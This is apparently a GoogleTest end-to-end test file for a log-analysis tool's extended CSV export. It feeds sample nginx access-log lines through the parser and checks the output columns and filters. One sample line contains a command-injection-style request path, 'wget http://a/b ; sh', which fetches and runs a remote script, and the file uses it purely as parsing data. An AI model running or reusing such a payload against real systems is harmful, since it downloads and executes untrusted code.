// The extended export (-x) end to end: its header and columns on the log formats nginx
// writes, that it changes nothing of the plain columns, and the three filters on its
// fields with and without it.
#include <gtest/gtest.h>

#include <string>
#include <vector>

#include "e2e_util.hpp"
#include "output/csv_row.hpp"
#include "reference_csv.hpp"

namespace {

using Records = std::vector<std::vector<std::string>>;

const std::string TIME = "[10/Oct/2024:13:55:36 +0200]";

// One of each kind of line: combined and main format, an extra field after the
// forwarded-for address, fields empty, at their limits and holding commas and quotes.
const std::vector<std::string> LINES = {
    "203.0.113.5 - - " + TIME + " \"GET /index.html HTTP/1.1\" 200 612 \"-\" \"curl/8.0\"\n",
    "10.0.0.2 - alice " + TIME +
        " \"POST /login HTTP/2.0\" 302 0 \"https://phish.example/a,b\" \"Mozilla/5.0 (KHTML, like Gecko)\" "
        "\"198.51.100.7, 10.0.0.9\"\n",
    "10.0.0.2 - - " + TIME + " \"GET /x HTTP/1.0\" 404 9 \"-\" \"bot\" \"-\" 0.004\n",
    "10.0.0.3 - " + TIME + " \"\" 400 0 \"\" \"\" \"\"\n",
    "10.0.0.4 - a\"b,c " + TIME +
        " \"GET /index.php?s=x&v[]= 'wget http://a/b ; sh' HTTP/1.1\" 200 5 \"x,\\x22y\\x22\" " + "\"-\" \"" +
        std::string(300, 'f') + "\"\n",
    "10.0.0.5 - " + std::string(300, 'u') + " " + TIME + " \"GET /" + std::string(600, 'p') + " HTTP/1.1\" 200 5 \"" +
        std::string(9000, 'r') + "\" \"-\"\n",
};

struct Columns {
    std::string message;
    std::string user;
    std::string referrer;
    std::string protocol;
    std::string forwarded;
};

const std::vector<Columns> EXPECTED = {
    {"203.0.113.5 GET /index.html 200", "-", "-", "HTTP/1.1", ""},
    {"10.0.0.2 POST /login 302", "alice", "https://phish.example/a,b", "HTTP/2.0", "198.51.100.7, 10.0.0.9"},
    {"10.0.0.2 GET /x 404", "-", "-", "HTTP/1.0", "-"},
    {"10.0.0.3 ATYPICAL  400", "", "", "", ""},
    {"10.0.0.4 GET /index.php?s=x&v[]= 'wget http://a/b ; sh' 200", "a\"b,c", "x,\\x22y\\x22", "HTTP/1.1",
     std::string(FORWARDED_FOR_MAX, 'f')},
    {("10.0.0.5 GET /" + std::string(600, 'p')).substr(0, EXTENDED_MESSAGE_MAX), std::string(REMOTE_USER_MAX, 'u'),
     std::string(REFERRER_MAX, 'r'), "HTTP/1.1", ""},
};

std::string all_lines()
{
    std::string log;
    for (const std::string& line : LINES)
        log += line;
    return log;
}

e2e::RunSetup in_dir(const e2e::TempDir& dir)
{
    e2e::RunSetup setup;
    setup.cwd = dir.path();
    setup.stdin_closed = true;
    return setup;
}

// Runs the tool in `dir` with `options` after the log and returns the export's records.
Records export_records(const e2e::TempDir& dir, const std::vector<std::string>& options, const std::string& name)
{
    std::vector<std::string> args = {"access.log"};
    args.insert(args.end(), options.begin(), options.end());
    args.insert(args.end(), {"-e", name});
    e2e::RunResult result = e2e::run_varnotek(args, in_dir(dir));
    EXPECT_EQ(result.status, 0) << result.out;
    Records records;
    std::string csv = e2e::read_file(dir.file(name + ".csv"));
    EXPECT_TRUE(read_csv(csv, records)) << csv;
    return records;
}

TEST(ExtendedExport, HeaderAndColumnsOfEachKindOfLine)
{
    e2e::TempDir dir;
    dir.write("access.log", all_lines());
    e2e::RunResult result = e2e::run_varnotek({"access.log", "-x", "-e", "timeline"}, in_dir(dir));
    ASSERT_EQ(result.status, 0) << result.out;
    std::string csv = e2e::read_file(dir.file("timeline.csv"));
    ASSERT_EQ(csv.substr(0, CSV_HEADER_EXTENDED.size()), CSV_HEADER_EXTENDED);
    Records records;
    ASSERT_TRUE(read_csv(csv, records)) << csv;
    ASSERT_EQ(records.size(), EXPECTED.size() + 1);
    for (size_t row = 0; row < EXPECTED.size(); row++) {
        const std::vector<std::string>& got = records[row + 1];
        const Columns& want = EXPECTED[row];
        ASSERT_EQ(got.size(), 15u) << "row " << row;
        EXPECT_EQ(got[0], "2024-10-10T11:55:36+00:00") << "row " << row;
        EXPECT_EQ(got[1], want.message) << "row " << row;
        EXPECT_EQ(got[2], "NGINX Log") << "row " << row;
        EXPECT_EQ(got[10], "access.log") << "row " << row;
        EXPECT_EQ(got[11], want.user) << "row " << row;
        EXPECT_EQ(got[12], want.referrer) << "row " << row;
        EXPECT_EQ(got[13], want.protocol) << "row " << row;
        EXPECT_EQ(got[14], want.forwarded) << "row " << row;
    }
}

// Without -x the file is what it always was; with it, every plain column but the
// message is the same, and the message moved to source_file.
TEST(ExtendedExport, PlainColumnsStayAsTheyAre)
{
    e2e::TempDir dir;
    dir.write("access.log", all_lines());
    Records plain = export_records(dir, {}, "plain");
    Records extended = export_records(dir, {"-x"}, "extended");
    ASSERT_EQ(plain.size(), LINES.size() + 1);
    ASSERT_EQ(extended.size(), plain.size());
    std::string plain_csv = e2e::read_file(dir.file("plain.csv"));
    EXPECT_EQ(plain_csv.substr(0, CSV_HEADER.size()), CSV_HEADER);
    for (size_t row = 1; row < plain.size(); row++) {
        ASSERT_EQ(plain[row].size(), 10u) << "row " << row;
        std::vector<std::string> expected = plain[row];
        expected[1] = EXPECTED[row - 1].message;
        // parsing_timestamp may differ by the second between the two runs.
        expected[9] = extended[row][9];
        EXPECT_EQ(std::vector<std::string>(extended[row].begin(), extended[row].begin() + 10), expected)
            << "row " << row;
        EXPECT_EQ(extended[row][10], plain[row][1]) << "row " << row;
    }
}

TEST(ExtendedExport, SourceFileIsEachRowsOwnFile)
{
    e2e::TempDir dir;
    dir.write("logs/access.log", LINES[0]);
    dir.write("logs/access.log.1", LINES[1]);
    e2e::RunResult result = e2e::run_varnotek({"logs/", "-x", "-e", "both"}, in_dir(dir));
    ASSERT_EQ(result.status, 0) << result.out;
    Records records;
    ASSERT_TRUE(read_csv(e2e::read_file(dir.file("both.csv")), records));
    ASSERT_EQ(records.size(), 3u);
    // Whichever order the system lists them in, each row names its own file.
    for (size_t row = 1; row < 3; row++) {
        bool first = records[row][10] == "logs/access.log";
        EXPECT_TRUE(first || records[row][10] == "logs/access.log.1") << records[row][10];
        EXPECT_EQ(records[row][1], EXPECTED[first ? 0 : 1].message) << "row " << row;
    }
    EXPECT_NE(records[1][10], records[2][10]);
}

// The filters on the extended fields select the same entries with and without -x.
TEST(ExtendedExport, FiltersOnTheNewFieldsWithAndWithoutIt)
{
    static const struct {
        const char* filter;
        std::vector<size_t> rows;  // indices into LINES
    } cases[] = {
        {"--user=alice", {1}},           {"--user=!-", {1, 3, 4, 5}},      {"--referrer=phish", {1}},
        {"--referrer=!-", {1, 3, 4, 5}}, {"--forwarded=198.51.100.", {1}}, {"--forwarded=!-", {0, 1, 3, 4, 5}},
        {"--user-agent=bot", {2}},
    };
    e2e::TempDir dir;
    dir.write("access.log", all_lines());
    for (const auto& c : cases) {
        for (bool extended : {false, true}) {
            std::vector<std::string> options = {"-f", c.filter};
            if (extended)
                options.push_back("-x");
            Records records = export_records(dir, options, "filtered");
            ASSERT_EQ(records.size(), c.rows.size() + 1) << c.filter << (extended ? " -x" : "");
            for (size_t i = 0; i < c.rows.size(); i++) {
                std::string address = LINES[c.rows[i]].substr(0, LINES[c.rows[i]].find(' '));
                EXPECT_EQ(records[i + 1][3], address) << c.filter << (extended ? " -x" : "") << ", row " << i;
            }
        }
        e2e::RunResult summary = e2e::run_varnotek({"access.log", "-f", c.filter}, in_dir(dir));
        EXPECT_NE(summary.out.find(", " + std::to_string(c.rows.size()) + " entsprechen den Filtern."),
                  std::string::npos)
            << c.filter << "\n"
            << summary.out;
    }
}

}  // namespace
